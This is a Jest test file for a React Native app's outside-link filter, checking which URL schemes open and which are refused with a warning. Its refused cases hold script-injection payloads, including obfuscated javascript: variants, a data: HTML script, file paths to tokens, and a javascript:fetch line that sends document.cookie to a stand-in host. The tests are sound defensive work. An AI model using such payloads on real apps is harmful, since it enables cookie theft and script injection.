/*
 * Checks the scheme rule first and then what openLink does with it. The first two tables call
 * linkScheme and openableLink directly. The later tests replace Linking.openURL and console.warn
 * with spies, so no link leaves the test and the outcome is read from which spy was called.
 */
import { Linking } from 'react-native';

import { linkScheme, openLink, openableLink } from './links';

describe('which outside links the phone opens', () => {
  test.each([
    ['a web page', 'https://pay.example.in/d/42?amount=500', 'https'],
    ['plain http', 'http://pay.example.in/', 'http'],
    ['a UPI payment', 'upi://pay?pa=valmor@upi&am=500', 'upi'],
    ['an Android intent', 'intent://pay#Intent;scheme=upi;package=com.phonepe.app;end', 'intent'],
    ['a phone call', 'tel:+919876543210', 'tel'],
    ['a WhatsApp chat', 'whatsapp://send?phone=919876543210', 'whatsapp'],
    ['a scheme in capitals', 'HTTPS://pay.example.in/', 'https'],
    ['no scheme at all', 'pay/42', null],
  ])('%s is opened', (_, url, scheme) => {
    expect(linkScheme(url)).toBe(scheme);
    // A link without a scheme passes too: only a scheme found in the refused set stops a link, so
    // null counts as openable.
    expect(openableLink(url)).toBe(true);
  });

  // The text is cleaned before its scheme is matched: the third row loses its leading run of
  // spaces and U+0001, so the match, which is anchored at the start, finds javascript.
  test.each([
    ['script', 'javascript:alert(1)'],
    ['script in mixed case', 'JavaScript:alert(1)'],
    ['script behind spaces and a control character', ' \u0001 javascript:alert(1)'],
    ['script with a tab and a line break in its scheme', 'java\tscr\nipt:alert(1)'],
    ['a data document', 'data:text/html;base64,PHNjcmlwdD4='],
    ['a file of the phone', 'file:///data/data/app/files/token'],
  ])('%s is refused', (_, url) => {
    expect(openableLink(url)).toBe(false);
  });
});

describe('opening an outside link', () => {
  let open: jest.SpyInstance;
  let warn: jest.SpyInstance;
  beforeEach(() => {
    open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    open.mockClear();
    warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
  });
  afterEach(() => jest.restoreAllMocks());

  test.each(['https://t.me/valmor', 'whatsapp://send?phone=919876543210', 'https://example.in/app.apk'])(
    '%s is opened and nothing is logged',
    (url) => {
      openLink(url);
      expect(open).toHaveBeenCalledWith(url);
      expect(warn).not.toHaveBeenCalled();
    },
  );

  test.each([
    ['javascript:fetch("//x.example/"+document.cookie)', 'javascript'],
    ['data:text/html,<script>1</script>', 'data'],
    ['FILE:///sdcard/valmor.db', 'file'],
  ])('%s is not opened and leaves one warning naming only its scheme', (url, scheme) => {
    openLink(url);
    expect(open).not.toHaveBeenCalled();
    expect(warn.mock.calls).toEqual([[`[api] open link refused: ${scheme}`]]);
  });

  test('a link no app takes fails silently', async () => {
    open.mockRejectedValue(new Error('no app'));
    openLink('tg://resolve?domain=valmor');
    // Gives the rejection's handler its turn, so that a warning logged from there would be seen.
    await Promise.resolve();
    expect(warn).not.toHaveBeenCalled();
  });
});
